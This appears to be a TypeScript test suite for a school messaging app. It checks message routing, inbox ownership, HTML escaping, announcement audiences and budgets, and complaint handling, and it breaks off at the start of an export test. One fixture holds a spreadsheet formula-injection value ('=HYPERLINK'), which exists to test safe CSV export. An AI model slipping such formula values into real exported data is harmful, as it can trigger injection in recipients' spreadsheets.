/*
 * Checks how messages travel between students, parents, teachers and the administration by calling
 * a running test app over HTTP. Two surfaces are driven against one database: `app` plays the
 * phone app's `.php` calls with a token, and `office` plays the staff's JSON calls with a session
 * cookie. Most tests send on one surface and look on the other, or read the tables directly where
 * an answer would not show what was stored. The variables `t`, `clock` and `cookies` are shared,
 * so hooks reset them before each test. Later groups cover announcements and their daily budgets,
 * complaints and applications with their exports, and the dashboard.
 */
import ExcelJS from 'exceljs';
import Papa from 'papaparse';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';

import { ADMINISTRATION } from '../src/repositories/messages.js';
import {
  authHeader,
  createTestApp,
  insertFixture,
  loginAs,
  testAccounts,
  type TestApp,
  type TestUser,
} from './helpers.js';
import { applicationFixture, officeHeaders, officeRequest, officeSignIn } from './officeHelpers.js';

const { student1, student2, parent1, teacher1, teacher2 } = testAccounts;

let t: TestApp;
/**
 * The app reads this through a closure, so a test moves time by assigning a new date. 08:00 UTC
 * leaves 16 hours to midnight, which the budget messages below depend on.
 */
let clock = new Date('2024-04-01T08:00:00.000Z');

// The clock goes back first, because a test may have moved it forward, and the new app must start
// from the known hour.
beforeEach(async () => {
  clock = new Date('2024-04-01T08:00:00.000Z');
  t = await createTestApp({ clock: () => clock });
});
afterEach(() => t.close());

/** A call of the app's service as the account, answered with JSON. */
async function app(user: TestUser, method: 'GET' | 'POST', file: string, query: Record<string, string | number>) {
  // Logs in on each call, so no token outlives a replaced app or a moved clock.
  const token = await loginAs(t.app, user);
  const params = new URLSearchParams(Object.entries(query).map(([k, v]) => [k, String(v)]));
  // Parameters travel in the query string even for a POST; no body is sent.
  const response = await t.app.inject({ method, url: `/api/${file}?${params.toString()}`, headers: authHeader(token) });
  // A refused send also comes back as 200, with the refusal in `status`. Tests of refusals
  // therefore look at `status`, not at the HTTP code. The body is passed along so that a failure
  // prints it.
  expect(response.statusCode, response.body).toBe(200);
  // Lists and single status answers share this type, so a caller can index the result or read
  // `status` without a cast.
  return response.json() as Array<Record<string, string>> & { status?: string };
}

/**
 * One session per account is kept for the length of a test. A cookie belongs to the app that
 * issued it, so the map must be emptied whenever `t` is replaced.
 */
const cookies = new Map<TestUser, string>();
async function office(user: TestUser, method: 'GET' | 'POST' | 'PUT', url: string, body?: unknown) {
  if (!cookies.has(user)) cookies.set(user, await officeSignIn(t.app, user));
  return officeRequest(t.app, cookies.get(user), method, url, body);
}
beforeEach(() => cookies.clear());

async function officeInbox(user: TestUser) {
  const answer = await office(user, 'GET', '/messages');
  expect(answer.statusCode, answer.body).toBe(200);
  return answer.json() as Array<Record<string, unknown>>;
}

/** Sends from the student's or parent's compose screen; the message's id. */
async function compose(
  user: 'student1' | 'student2' | 'parent1' | 'parent2',
  to: 'admin' | number,
  title: string,
  text: string,
) {
  // The account's key picks both the parameter and the service: `student1` gives `student_id` with
  // `student_msg_send.php`, while `parent2` gives `parent_id` with `parent_msg_send.php`.
  const key = user.startsWith('student') ? 'student_id' : 'parent_id';
  const file = user.startsWith('student') ? 'student_msg_send.php' : 'parent_msg_send.php';
  const answer = await app(user, 'POST', file, {
    [key]: testAccounts[user].id,
    sendto_type: to === 'admin' ? 'admin' : 'teacher',
    teacher_id: to === 'admin' ? '' : to,
    title,
    text,
  });
  expect(answer).toEqual({ status: 'true' });
  // The app answers with a status and no id, so the id is taken from the newest row. This holds
  // only while sends are awaited one after another; two sends at once could return each other's
  // id.
  const row = await t.db.selectFrom('messages').select('id').orderBy('id', 'desc').executeTakeFirstOrThrow();
  return row.id;
}

/**
 * Listing leaves the read markers alone; it takes the matching `_view` call to set one.
 */
const studentInbox = (user: 'student1' | 'student2') =>
  app(user, 'GET', 'student_msg_income.php', { student_id: testAccounts[user].id });
const parentInbox = (user: 'parent1' | 'parent2') =>
  app(user, 'GET', 'parent_msg_income.php', { parent_id: testAccounts[user].id });

describe('the office inbox', () => {
  it('holds a message to the administration for the administration only, and one to a teacher for him only', async () => {
    const toAdmin = await compose('student1', 'admin', 'Bus', 'The bus was late');
    const toTeacher1 = await compose('parent1', teacher1.id, 'Homework', 'Too long');
    // Compares ids in the order the server gave them, so an extra, missing or misplaced message
    // fails.
    const ids = async (user: TestUser) => (await officeInbox(user)).map((m) => m.id);
    expect(await ids('admin')).toEqual([toAdmin]);
    expect(await ids('teacher1')).toEqual([toTeacher1]);
    expect(await ids('teacher2')).toEqual([]);
    const [message] = await officeInbox('teacher1');
    expect(message).toMatchObject({
      sender_kind: 'parent',
      sender_name: 'علي حسن / Ali Hasan',
      // parent1 has two children; he may write about either.
      child_name: 'أحمد علي / Ahmad Ali, ليلى علي / Laila Ali',
      read: false,
      text: 'Too long',
    });
    // Another inbox's message is as unknown as a missing one.
    for (const [user, id] of [
      ['teacher2', toTeacher1],
      ['admin', toTeacher1],
      ['teacher1', toAdmin],
    ] as const) {
      // Reading, marking and replying are tried one by one, so that an ownership check dropped
      // from a single route is noticed. The last pair shows that a teacher has no way into the
      // administration's messages either.
      expect((await office(user, 'GET', `/messages/${id}`)).statusCode).toBe(404);
      expect((await office(user, 'PUT', `/messages/${id}`, { read: true })).statusCode).toBe(404);
      expect((await office(user, 'POST', '/messages', { reply_to: id, text: 'x' })).statusCode).toBe(404);
    }
  });

  it('lists unread messages first, then the newest, and keeps read markers per message', async () => {
    const first = await compose('student1', 'admin', 'One', 'a');
    // Each message gets an hour of its own; with equal times "newest first" would prove nothing.
    clock = new Date('2024-04-01T09:00:00.000Z');
    const second = await compose('student2', 'admin', 'Two', 'b');
    clock = new Date('2024-04-01T10:00:00.000Z');
    const third = await compose('parent2', 'admin', 'Three', 'c');
    expect((await officeInbox('admin')).map((m) => m.id)).toEqual([third, second, first]);
    const marked = await office('admin', 'PUT', `/messages/${third}`, { read: true });
    expect(marked.json()).toMatchObject({ id: third, read: true });
    // The third message is the newest, yet once read it drops below both unread ones: the read
    // state is compared before the time.
    expect((await officeInbox('admin')).map((m) => [m.id, m.read])).toEqual([
      [second, false],
      [first, false],
      [third, true],
    ]);
    // The filter is a JSON object inside the query string, so it has to be URL-encoded.
    const unread = await office('admin', 'GET', `/messages?filter=${encodeURIComponent('{"read":false}')}`);
    expect((unread.json() as Array<{ id: number }>).map((m) => m.id)).toEqual([second, first]);
    // The marker can be taken back, and the message then returns to the place its time gives it.
    await office('admin', 'PUT', `/messages/${third}`, { read: false });
    expect((await officeInbox('admin')).map((m) => m.id)).toEqual([third, second, first]);
  });
});

describe('a reply from the office', () => {
  it('is refused for a message whose sender is gone, and stores nothing', async () => {
    // Inserted directly, because `compose` can only produce messages that have a sender. A null
    // `sender_id` stands for the account that is gone, while a null `addressee_id` is normal for
    // the administration.
    await insertFixture(t.db, 'messages', [
      {
        id: 50,
        sender_kind: 'student',
        sender_id: null,
        addressee_kind: 'admin',
        addressee_id: null,
        title: 'Orphan',
        text: 'x',
        sent_at: '2024-03-05T09:00:00.000Z',
      },
    ]);
    const answer = await office('admin', 'POST', '/messages', { reply_to: 50, text: 'Hello?' });
    // The answer is 400 and not 404: the message is in this inbox and can be found, but there is
    // nobody to reply to. The error is keyed by `reply_to` so that it can be tied to that field.
    expect(answer.statusCode).toBe(400);
    expect(Object.keys(answer.json().errors)).toEqual(['reply_to']);
    expect(await t.db.selectFrom('messages').select('id').execute()).toEqual([{ id: 50 }]);
  });

  it('reaches exactly the original sender, as "Re: …", unread, at once', async () => {
    const id = await compose('student1', 'admin', 'Bus', 'The bus was late');
    // Read once before the reply, so that a remembered answer would be the stale one.
    expect(await studentInbox('student1')).toEqual([]);
    // No title is sent, so the server has to build "Re: Bus" from the original one.
    const reply = await office('admin', 'POST', '/messages', { reply_to: id, text: 'We spoke to the driver' });
    expect(reply.statusCode, reply.body).toBe(201);
    expect(reply.json()).toMatchObject({ title: 'Re: Bus', addressee_kind: 'student', reply_to: id });
    const inbox = await studentInbox('student1');
    // The exact list also fixes the app's format: ids and read flags are strings, and the date is
    // the ISO form of the shared clock, which has not moved.
    expect(inbox).toEqual([
      { msg_id: String(reply.json().id), title: 'Re: Bus', date: clock.toISOString(), from: ADMINISTRATION, read: '0' },
    ]);
    for (const other of [studentInbox('student2'), parentInbox('parent1'), parentInbox('parent2')]) {
      expect(await other).toEqual([]);
    }
    // Answering is reading.
    expect((await office('admin', 'GET', `/messages/${id}`)).json()).toMatchObject({ read: true });
    // Opening the message answers with the state before the opening, `read: '0'`, and only then
    // does the marker count. The next listing shows `'1'`.
    const details = await app('student1', 'GET', 'student_msg_income_view.php', {
      student_id: student1.id,
      msg_id: inbox[0]!.msg_id!,
    });
    expect(details).toEqual([
      {
        from: ADMINISTRATION,
        title: 'Re: Bus',
        text: 'We spoke to the driver',
        date: clock.toISOString(),
        read: '0',
        from_kind: 'admin',
      },
    ]);
    expect((await studentInbox('student1'))[0]!.read).toBe('1');
  });

  it('from a teacher goes to the parent who wrote and into the teacher’s sent list', async () => {
    const id = await compose('parent1', teacher1.id, 'Homework', 'Too long');
    // A title that is given replaces the "Re: …" default.
    const reply = await office('teacher1', 'POST', '/messages', {
      reply_to: id,
      title: 'About the homework',
      text: 'Fine',
    });
    expect(reply.statusCode, reply.body).toBe(201);
    expect(await parentInbox('parent1')).toEqual([
      expect.objectContaining({ title: 'About the homework', from: 'الأستاذ خالد / Mr Khaled', read: '0' }),
    ]);
    expect(await app('teacher1', 'GET', 'teacher_msg_sent.php', { teacher_id: teacher1.id })).toEqual([
      expect.objectContaining({ msg_id: String(reply.json().id), to: 'علي حسن / Ali Hasan' }),
    ]);
    // The parent's own child is the likeliest wrong addressee, so his inbox is checked too.
    expect(await studentInbox('student1')).toEqual([]);
  });
});

describe('typed text', () => {
  // Contains each character that HTML would swallow or misread, plus both kinds of line break. In
  // the expected form `\n` and `\r\n` each become a single `<br>`, and the quotes become `&quot;`.
  const typed = 'if 2<5 & 3>1 then <b>bold</b> "yes"\nالسطر الثاني\r\nlast';
  const shown = 'if 2&lt;5 &amp; 3&gt;1 then &lt;b&gt;bold&lt;/b&gt; &quot;yes&quot;<br>السطر الثاني<br>last';

  it('is stored as typed and answered as HTML that shows exactly it, both ways', async () => {
    const id = await compose('student1', 'admin', 'Signs <3', typed);
    const [inOffice] = await officeInbox('admin');
    // The office receives the raw text marked as `plain`; escaping belongs to the app's answer and
    // must not reach the stored row, or the text would be escaped twice.
    expect(inOffice).toMatchObject({ title: 'Signs <3', text: typed, text_format: 'plain' });
    const [sent] = await app('student1', 'GET', 'student_msg_sent_view.php', { student_id: student1.id, msg_id: id });
    // Only the text is turned into HTML here. The title "Signs <3" comes back as typed.
    expect(sent).toMatchObject({ title: 'Signs <3', text: shown, to: ADMINISTRATION });
    // The same text now goes the other way, from office to student, and must end in the same HTML.
    await office('admin', 'POST', '/messages', { reply_to: id, text: typed });
    const [received] = await studentInbox('student1');
    const [details] = await app('student1', 'GET', 'student_msg_income_view.php', {
      student_id: student1.id,
      msg_id: received!.msg_id!,
    });
    expect(details!.text).toBe(shown);
  });
});

describe('announcements', () => {
  // Stage 1 gets a second student with two parents (one switched off); stage 2 one more parent.
  beforeEach(async () => {
    // These accounts are only addressees and never log in, so the password hash can be any text.
    // Account 23 is the switched-off one and must be missing from every audience below.
    const account = (id: number, role: 'STUDENT' | 'PARENTS', active = 1) => ({
      id,
      username: `user${id}`,
      password_hash: 'x',
      role,
      name: `Person ${id}`,
      class_name: null,
      created_at: '2024-01-01T00:00:00.000Z',
      active,
    });
    await insertFixture(t.db, 'accounts', [
      account(20, 'STUDENT'),
      account(21, 'PARENTS'),
      account(22, 'PARENTS'),
      account(23, 'PARENTS', 0),
      account(24, 'PARENTS'),
    ]);
    await insertFixture(t.db, 'students', [{ account_id: 20, stage_id: 1 }]);
    await insertFixture(t.db, 'parents', [
      { account_id: 21 },
      { account_id: 22 },
      { account_id: 23 },
      { account_id: 24 },
    ]);
    // Student 20 gives stage 1 the parents 21, 22 and 23; parent 24 hangs on `student2` and so
    // shows whether stage 2 leaks into a stage 1 announcement.
    await insertFixture(t.db, 'parent_students', [
      { parent_id: 21, student_id: 20, position: 0 },
      { parent_id: 22, student_id: 20, position: 0 },
      { parent_id: 23, student_id: 20, position: 0 },
      { parent_id: 24, student_id: student2.id, position: 0 },
    ]);
  });

  // The body is spread last, so a test can replace the default title or text. A dry run differs
  // only in the query string.
  const announce = (user: TestUser, body: object, dryRun = false) =>
    office(user, 'POST', `/announcements${dryRun ? '?dry_run=1' : ''}`, { title: 'Trip', text: 'Monday', ...body });

  // Reads the stored rows that belong to an announcement, one for each recipient. Kind and id are
  // joined, as in "parent 21", so that a right id under a wrong kind fails as well.
  const received = async () => {
    const rows = await t.db
      .selectFrom('messages')
      .select(['addressee_kind', 'addressee_id'])
      .where('announcement_id', 'is not', null)
      .orderBy('addressee_id')
      .execute();
    return rows.map((r) => `${r.addressee_kind} ${r.addressee_id}`);
  };

  it('to one stage’s parents counts them, then reaches each of them once and nobody else', async () => {
    const dry = await announce('teacher1', { audience: 'stage-parents', stage_id: 1 }, true);
    // Stage 1 has four linked parents: `parent1`, 21, 22 and 23. The last is switched off, which
    // leaves 3. The list that follows must still be empty, since a dry run only counts.
    expect(dry.json()).toEqual({ recipients: 3 });
    expect(await received()).toEqual([]);
    const sent = await announce('teacher1', { audience: 'stage-parents', stage_id: 1 });
    expect(sent.statusCode, sent.body).toBe(200);
    expect(sent.json()).toMatchObject({ recipients: 3 });
    // Equality with the full list proves three things at once: nobody is left out, nobody is
    // doubled, and `parent2` and parent 24 are not reached.
    expect(await received()).toEqual([`parent ${parent1.id}`, 'parent 21', 'parent 22']);
    expect(await parentInbox('parent1')).toEqual([
      expect.objectContaining({ title: 'Trip', from: 'الأستاذ خالد / Mr Khaled', read: '0' }),
    ]);
    expect(await parentInbox('parent2')).toEqual([]);
    // The teacher's sent list shows the announcement once, with its number of recipients.
    expect(await app('teacher1', 'GET', 'teacher_msg_sent.php', { teacher_id: teacher1.id })).toEqual([
      expect.objectContaining({ title: 'Trip', to: 'إعلان إلى 3 / Announcement to 3' }),
    ]);
    // So does the office's page of what he sent, with whom it went to; the administration's is its own.
    const listed = await office('teacher1', 'GET', '/announcements');
    expect(listed.json()).toEqual([
      {
        id: sent.json().id,
        sent_at: clock.toISOString(),
        title: 'Trip',
        audience: 'stage-parents',
        stage_id: 1,
        recipients: 3,
      },
    ]);
    expect((await office('admin', 'GET', '/announcements')).json()).toEqual([]);
  });

  // The expected lists mix accounts of the shared fixtures (such as student 8) with those added
  // above. Parent 23 is absent from "all-parents" because he is switched off, so a new fixture
  // account changes these lists.
  it.each([
    ['stage-students', 1, ['student 1', 'student 20']],
    ['all-students', undefined, ['student 1', 'student 2', 'student 8', 'student 20']],
    ['all-parents', undefined, ['parent 3', 'parent 4', 'parent 21', 'parent 22', 'parent 24']],
  ] as const)('to %s reaches exactly its audience', async (audience, stageId, expected) => {
    // The dry run comes first and must announce the same number that the real one then reaches.
    expect((await announce('admin', { audience, stage_id: stageId }, true)).json()).toEqual({
      recipients: expected.length,
    });
    expect((await announce('admin', { audience, stage_id: stageId })).statusCode).toBe(200);
    // Both sides are sorted as text, so order does not matter: there "student 20" comes before
    // "student 8". The copy is needed because `as const` makes the expected list read-only and
    // `sort` works in place.
    expect((await received()).sort()).toEqual([...expected].sort());
  });

  it('keeps read markers per recipient', async () => {
    await announce('admin', { audience: 'stage-students', stage_id: 1 });
    const [mine] = await studentInbox('student1');
    await app('student1', 'GET', 'student_msg_income_view.php', { student_id: student1.id, msg_id: mine!.msg_id! });
    const rows = await t.db
      .selectFrom('messages')
      .select(['addressee_id', 'read_at'])
      .where('announcement_id', 'is not', null)
      .execute();
    // Without a comparator the pairs are compared as text, "1,true" before "20,false", which gives
    // a fixed order although the query asks for none.
    expect(rows.map((r) => [r.addressee_id, r.read_at !== null]).sort()).toEqual([
      [student1.id, true],
      [20, false],
    ]);
  });

  // 403 is for an audience the account may not address, 400 for a request that is incomplete,
  // names something unknown or would reach nobody.
  it.each([
    ['a teacher to the whole school', 'teacher1', { audience: 'all' }, 403],
    ['a teacher to a stage he does not teach', 'teacher1', { audience: 'stage-parents', stage_id: 2 }, 403],
    ['a stage audience without a stage', 'admin', { audience: 'stage-parents' }, 400],
    ['an unknown stage', 'admin', { audience: 'stage-students', stage_id: 99 }, 400],
    ['an unknown audience', 'admin', { audience: 'teachers' }, 400],
    ['a stage without anyone', 'admin', { audience: 'stage-students', stage_id: 3 }, 400],
  ] as const)('refuses %s and stores nothing', async (_, user, body, status) => {
    expect((await announce(user, body)).statusCode).toBe(status);
    // A refusal must come before any row is written, so that no part of the audience is reached.
    expect(await received()).toEqual([]);
  });
});

describe('an announcement’s text', () => {
  it('is stored once, while every recipient reads it whole, and replies to it', async () => {
    // 5007 characters, none of which HTML escapes, so the app's answer can be compared with the
    // typed text directly.
    const text = `Monday ${'x'.repeat(5000)}`;
    const sent = await office('admin', 'POST', '/announcements', { audience: 'all', title: 'Trip', text });
    // The additional accounts of the previous group are not here: three students and two parents
    // make 5.
    expect(sent.json()).toMatchObject({ recipients: 5 });
    const rows = await t.db.selectFrom('messages').select(['title', 'text']).execute();
    // Exactly one row may hold the text; the others keep title and text empty. What a recipient
    // sees must therefore be fetched from the shared row, and code that reads a recipient's row
    // alone would show a blank message.
    expect(rows.filter((r) => r.text === text)).toEqual([{ title: 'Trip', text }]);
    expect(rows.filter((r) => r.text !== text).every((r) => r.title === '' && r.text === '')).toBe(true);
    // Students and parents have services of their own, so both the list and the opened message are
    // checked for each kind.
    for (const [user, key, file] of [
      ['student2', 'student_id', 'student_msg_income'],
      ['parent1', 'parent_id', 'parent_msg_income'],
    ] as const) {
      const [listed] = await app(user, 'GET', `${file}.php`, { [key]: testAccounts[user].id });
      expect(listed).toMatchObject({ title: 'Trip', from: ADMINISTRATION, read: '0' });
      const [opened] = await app(user, 'GET', `${file}_view.php`, {
        [key]: testAccounts[user].id,
        msg_id: listed!.msg_id!,
      });
      expect(opened).toMatchObject({ title: 'Trip', text, from_kind: 'admin' });
    }
    const [mine] = await studentInbox('student2');
    // The student answers with the id of his own copy, the one his inbox gave him.
    const reply = await app('student2', 'POST', 'student_msg_send.php', {
      student_id: student2.id,
      sendto_type: 'admin',
      teacher_id: '',
      reply_to: mine!.msg_id!,
      title: 'Re: Trip',
      text: 'Coming',
    });
    expect(reply).toEqual({ status: 'true' });
    // The reply is alone in the administration's inbox: sending an announcement puts nothing
    // there.
    expect(await officeInbox('admin')).toEqual([expect.objectContaining({ title: 'Re: Trip', text: 'Coming' })]);
  });
});

describe('announcement budgets', () => {
  // Small limits, so that a few calls reach them. They are chosen to make a teacher run into the
  // number of announcements first and the administration into the number of recipients.
  const budgets = {
    TEACHER: { announcementsPerDay: 2, recipientsPerDay: 3 },
    ADMIN: { announcementsPerDay: 3, recipientsPerDay: 10 },
  };
  beforeEach(async () => {
    // The outer hook has already opened an app. It must be closed here, because `afterEach` closes
    // only the one that `t` holds at the end.
    await t.close();
    t = await createTestApp({ clock: () => clock, config: { announcementBudgets: budgets } });
  });
  const announce = (user: TestUser, body: object) =>
    office(user, 'POST', '/announcements', { title: 'Trip', text: 'Monday', ...body });
  // Counts every row in the table, so a refused announcement that left anything behind would
  // change it.
  const stored = async () => (await t.db.selectFrom('messages').select('id').execute()).length;

  it('count announcements and recipients per account and UTC day, and say when to try again', async () => {
    // teacher1's stage 1 has one student and one parent.
    const toStage = { audience: 'stage-students', stage_id: 1 };
    expect((await announce('teacher1', toStage)).statusCode).toBe(200);
    expect((await announce('teacher1', toStage)).statusCode).toBe(200);
    const third = await office('teacher1', 'POST', '/announcements', { title: 'T', text: 'x', ...toStage });
    // Two announcements to one student each have used 2 of 2 announcements but only 2 of 3
    // recipients. One more recipient would still fit, so it is the count of announcements that
    // refuses.
    expect(third.statusCode).toBe(429);
    expect(third.json().message).toBe('بلغت الحد المسموح من الإعلانات (2 في اليوم)، حاول مرة أخرى بعد 16 ساعة');
    // The administration has a budget of its own, and a dry run counts nothing.
    expect(
      (await office('admin', 'POST', '/announcements?dry_run=1', { title: 'T', text: 'x', ...toStage })).statusCode,
    ).toBe(200);
    // Two announcements to 5 people use exactly 10 of 10, which is still allowed. Had the dry run
    // been counted, its one recipient would make 11 and the second call would fail.
    expect((await announce('admin', { audience: 'all' })).json()).toMatchObject({ recipients: 5 });
    expect((await announce('admin', { audience: 'all' })).json()).toMatchObject({ recipients: 5 });
    const before = await stored();
    // Sent without the `office` helper because that has no way to set `accept-language`. The
    // cookie exists already from the administration's earlier calls.
    const over = await t.app.inject({
      method: 'POST',
      url: '/office/api/announcements',
      headers: { ...officeHeaders(cookies.get('admin')!), 'accept-language': 'en' },
      payload: { title: 'T', text: 'x', audience: 'all' },
    });
    // This would be the third of three announcements, so only the recipients are over the limit:
    // 10 + 5 > 10.
    expect(over.statusCode).toBe(429);
    expect(over.json().message).toBe(
      'Your announcements have reached the most recipients allowed (10 a day); try again in 16 hours.',
    );
    expect(await stored()).toBe(before);
    // A new UTC day brings a new budget.
    clock = new Date('2024-04-02T00:30:00.000Z');
    // The clock has jumped by more than 16 hours, so both accounts sign in again and the test does
    // not depend on how long a session lasts.
    cookies.clear();
    expect((await announce('teacher1', toStage)).statusCode).toBe(200);
    expect((await announce('admin', { audience: 'all' })).statusCode).toBe(200);
  });

  it('refuse an announcement larger than a whole day’s budget, without counting it', async () => {
    // This one goes through and takes one announcement and one recipient from the day's budget.
    const refused = await announce('teacher1', { audience: 'stage-parents', stage_id: 1 });
    expect(refused.statusCode).toBe(200);
    // Three more students bring stage 1 to four, one more than the 3 recipients a teacher may
    // reach in a day.
    await insertFixture(t.db, 'accounts', [
      {
        id: 30,
        username: 'u30',
        password_hash: 'x',
        role: 'STUDENT',
        name: 'P30',
        class_name: null,
        created_at: '2024-01-01T00:00:00.000Z',
        active: 1,
      },
      {
        id: 31,
        username: 'u31',
        password_hash: 'x',
        role: 'STUDENT',
        name: 'P31',
        class_name: null,
        created_at: '2024-01-01T00:00:00.000Z',
        active: 1,
      },
      {
        id: 32,
        username: 'u32',
        password_hash: 'x',
        role: 'STUDENT',
        name: 'P32',
        class_name: null,
        created_at: '2024-01-01T00:00:00.000Z',
        active: 1,
      },
    ]);
    await insertFixture(
      t.db,
      'students',
      [30, 31, 32].map((id) => ({ account_id: id, stage_id: 1 })),
    );
    const big = await announce('teacher1', { audience: 'stage-students', stage_id: 1 });
    // The answer is 400 and not 429, since waiting for the next day would not help: 4 never fits
    // into 3. The message therefore names no hour to try again.
    expect(big.statusCode).toBe(400);
    expect(big.json().errors).toEqual({ audience: 'هذا الإعلان يصل إلى 4 مستلم، أكثر مما يُسمح به في يوم كامل (3)' });
    // This is the second accepted announcement of the two allowed. If the refused one had been
    // counted, it would be the third and fail with 429.
    expect((await announce('teacher1', { audience: 'stage-parents', stage_id: 1 })).statusCode).toBe(200);
  });
});

describe('the teacher’s inbox in the app', () => {
  it('lists his messages, marks one read on opening, and answers its sender', async () => {
    const id = await compose('parent1', teacher1.id, 'Homework', 'Too long');
    // A message to another teacher, which must not turn up in the list below.
    await compose('student2', teacher2.id, 'Other', 'Not his');
    const list = await app('teacher1', 'GET', 'teacher_msg_income.php', { teacher_id: teacher1.id });
    expect(list).toEqual([
      { msg_id: String(id), title: 'Homework', date: clock.toISOString(), from: 'علي حسن / Ali Hasan', read: '0' },
    ]);
    const [details] = await app('teacher1', 'GET', 'teacher_msg_income_view.php', {
      teacher_id: teacher1.id,
      msg_id: id,
    });
    expect(details).toMatchObject({ text: 'Too long', from_kind: 'parent', read: '0' });
    expect((await app('teacher1', 'GET', 'teacher_msg_income.php', { teacher_id: teacher1.id }))[0]!.read).toBe('1');
    // Neither an addressee kind nor a student is given: `reply_to` alone decides who receives it.
    const sent = await app('teacher1', 'POST', 'teacher_msg_send.php', {
      teacher_id: teacher1.id,
      reply_to: id,
      title: 'Re: Homework',
      text: 'Half is enough',
    });
    expect(sent).toEqual({ status: 'true' });
    expect(await parentInbox('parent1')).toEqual([expect.objectContaining({ title: 'Re: Homework', read: '0' })]);
    expect(await studentInbox('student1')).toEqual([]);
  });

  it('writes to one of his students or to that student’s parents, and to nobody else', async () => {
    // The query is spread last and supplies the addressee, so each case states only what makes it
    // different.
    const send = (query: Record<string, string | number>) =>
      app('teacher1', 'POST', 'teacher_msg_send.php', { teacher_id: teacher1.id, title: 'Note', text: 'Hi', ...query });
    expect(await send({ sendto_type: 'student', student_id: student1.id })).toEqual({ status: 'true' });
    // A parent is addressed through the child: `student_id` is still the student, and the kind
    // turns it into his parents.
    expect(await send({ sendto_type: 'parent', student_id: student1.id })).toEqual({ status: 'true' });
    expect(await studentInbox('student1')).toHaveLength(1);
    expect(await parentInbox('parent1')).toHaveLength(1);
    for (const refused of [
      // Another teacher's student, his parents, no addressee kind, a message not in the inbox.
      { sendto_type: 'student', student_id: student2.id },
      { sendto_type: 'parent', student_id: student2.id },
      { sendto_type: 'teacher', student_id: student1.id },
      { reply_to: 1 },
    ] as Array<Record<string, string | number>>) {
      // The helper has already required HTTP 200, so a refusal is recognised by its `status`
      // alone.
      expect((await send(refused)).status).not.toBe('true');
    }
    expect(await studentInbox('student2')).toEqual([]);
    expect(await parentInbox('parent2')).toEqual([]);
  });
});

describe('a reply from the app', () => {
  it('goes to the staff member who wrote, and only to a message of one’s own inbox', async () => {
    const id = await compose('student1', 'admin', 'Bus', 'Late');
    await office('admin', 'POST', '/messages', { reply_to: id, text: 'Sorry' });
    const [reply] = await studentInbox('student1');
    // The addressee fields are empty on purpose; the staff member has to be found from the message
    // that is answered.
    const answer = await app('student1', 'POST', 'student_msg_send.php', {
      student_id: student1.id,
      sendto_type: '',
      teacher_id: '',
      reply_to: reply!.msg_id!,
      title: 'Re: Bus',
      text: 'Thanks',
    });
    expect(answer).toEqual({ status: 'true' });
    // The clock stands still, so the order comes from the read state: "Bus" was marked read by the
    // office's answer, while the new reply is unread.
    expect((await officeInbox('admin')).map((m) => m.title)).toEqual(['Re: Bus', 'Bus']);
    // `student2` uses the id of a message in another student's inbox. Writing to the
    // administration is otherwise open to him, so the refusal can only come from `reply_to`.
    const foreign = await app('student2', 'POST', 'student_msg_send.php', {
      student_id: student2.id,
      sendto_type: 'admin',
      teacher_id: '',
      reply_to: reply!.msg_id!,
      title: 'Re: Bus',
      text: 'Mine?',
    });
    expect(foreign.status).not.toBe('true');
    expect(await officeInbox('admin')).toHaveLength(2);
  });
});

describe('a conversation in the office', () => {
  it('shows under a message the earlier ones it answers, oldest first, and only to its own inbox', async () => {
    const first = await compose('student1', 'admin', 'Bus', 'Late');
    await office('admin', 'POST', '/messages', { reply_to: first, text: 'Sorry' });
    const [reply] = await studentInbox('student1');
    await app('student1', 'POST', 'student_msg_send.php', {
      student_id: student1.id,
      sendto_type: '',
      teacher_id: '',
      reply_to: reply!.msg_id!,
      title: 'Re: Bus',
      text: 'Thanks',
    });
    // All messages carry the same time. The student's last one still comes first, because the
    // office's answer has marked the first one as read.
    const [latest] = await officeInbox('admin');
    const thread = await office('admin', 'GET', `/messages/${latest!.id as number}/thread`);
    expect(thread.statusCode, thread.body).toBe(200);
    // The thread holds what came before, not the message itself, so "Thanks" is missing. "Sorry"
    // is included although it lies in the student's inbox and not in the administration's.
    expect((thread.json() as Array<{ text: string }>).map((m) => m.text)).toEqual(['Late', 'Sorry']);
    // The first message answers nothing, which gives an empty list and not a 404.
    expect((await office('admin', 'GET', `/messages/${first}/thread`)).json()).toEqual([]);
    // Another inbox's message is not found, like an unknown one.
    expect((await office('teacher1', 'GET', `/messages/${latest!.id as number}/thread`)).statusCode).toBe(404);
  });
});

describe('complaints and applications', () => {
  // The two dates lie on either side of the periods used below, and the first message begins like
  // a formula for the export test. Neither row sets a status.
  beforeEach(async () => {
    await insertFixture(t.db, 'complaints', [
      {
        id: 1,
        name: 'Rana',
        email: 'r@example.com',
        subject: 'Bus',
        message: '=HYPERLINK("x")',
        mobile: '079',
        created_at: '2024-03-01T10:00:00.000Z',
      },
      {
        id: 2,
        name: 'Omar',
        email: 'o@example.com',
        subject: 'Canteen',
        message: 'Cold food',
        mobile: '078',
        created_at: '2024-03-20T10:00:00.000Z',
      },
    ]);
    await insertFixture(t.db, 'applications', [applicationFixture(1), applicationFixture(2)]);
  });

  it('take a status and a note, and are searched and filtered by them', async () => {
    const updated = await office('admin', 'PUT', '/complaints/2', { status: 'in_review', note: 'Call the kitchen' });
    expect(updated.json()).toMatchObject({
      id: 2,
      status: 'in_review',
      note: 'Call the kitchen',
      message: 'Cold food',
    });
    // Returns only the ids, so that each filter can be compared with a plain list.
    const list = async (filter: object) =>
      (
        (
          await office('admin', 'GET', `/complaints?filter=${encodeURIComponent(JSON.stringify(filter))}`)
        ).json() as Array<{ id: number }>
      ).map((c) => c.id);
    // Complaint 1 was stored without a status and counts as `new`; complaint 2 has just left that
    // state.
    expect(await list({ status: 'new' })).toEqual([1]);
    // The search ignores case: the stored subject is "Canteen".
    expect(await list({ q: 'canteen' })).toEqual([2]);
    // Both ends of the period are included. With `from` equal to `to`, a complaint received at
    // 10:00 on that day is still found.
    expect(await list({ from: '2024-03-20', to: '2024-03-20' })).toEqual([2]);
    // `accepted` is a status of applications only; the next call shows it working there.
    expect((await office('admin', 'PUT', '/complaints/2', { status: 'accepted' })).statusCode).toBe(400);
    const application = await office('admin', 'PUT', '/applications/1', { status: 'accepted' });
    expect(application.json()).toMatchObject({
      status: 'accepted',
      exp_fname: 'exp_fname 1',
      email: 'family1@example.com',
    });
    // One of the two complaints is in review and one of the two applications is accepted, so one
    // of each remains new.
    expect((await office('admin', 'GET', '/dashboard')).json()).toMatchObject({
      new_complaints: 1,
      new_applications: 1,
    });
  });

  it('export a period as CSV with formulas kept as text, and as XLSX', async () => {
